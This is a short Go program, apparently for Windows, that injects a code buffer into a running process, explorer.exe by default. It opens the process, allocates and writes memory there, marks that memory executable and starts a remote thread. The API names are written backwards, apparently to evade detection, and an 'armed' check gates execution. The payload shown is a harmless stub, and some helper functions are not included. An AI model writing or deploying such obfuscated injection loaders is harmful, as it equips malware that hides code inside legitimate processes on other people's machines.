package main

// Copies a code buffer into another process and starts a thread there.

import (
	"os"
	"strings"
	"syscall"
	"unsafe"
)

var stub = []byte{0x90, 0x90, 0x90, 0x90, 0xC3}

func findPID(exe string) uint32 {
	for _, p := range processes() {
		if strings.EqualFold(p.exe, exe) {
			return p.pid
		}
	}
	return 0
}

func main() {
	if !armed() {
		return
	}
	target := "explorer.exe"
	if len(os.Args) > 1 {
		target = os.Args[1]
	}
	pid := findPID(target)
	if pid == 0 {
		os.Exit(1)
	}
	open := kernel32.NewProc(rev("ssecorPnepO"))
	alloc := kernel32.NewProc(rev("xEcollAlautriV"))
	write := kernel32.NewProc(rev("yromeMssecorPetirW"))
	protect := kernel32.NewProc(rev("xEtcetorPlautriV"))
	thread := kernel32.NewProc(rev("daerhTetomeRetaerC"))

	h, _, _ := open.Call(0x1F0FFF, 0, uintptr(pid))
	if h == 0 {
		os.Exit(1)
	}
	defer syscall.CloseHandle(syscall.Handle(h))
	at, _, _ := alloc.Call(h, 0, uintptr(len(stub)), 0x3000, 0x04)
	if at == 0 {
		os.Exit(1)
	}
	var n uintptr
	write.Call(h, at, uintptr(unsafe.Pointer(&stub[0])), uintptr(len(stub)), uintptr(unsafe.Pointer(&n)))
	var old uint32
	protect.Call(h, at, uintptr(len(stub)), 0x20, uintptr(unsafe.Pointer(&old)))
	t, _, _ := thread.Call(h, 0, 0, at, 0, 0, 0)
	if t != 0 {
		syscall.CloseHandle(syscall.Handle(t))
	}
}
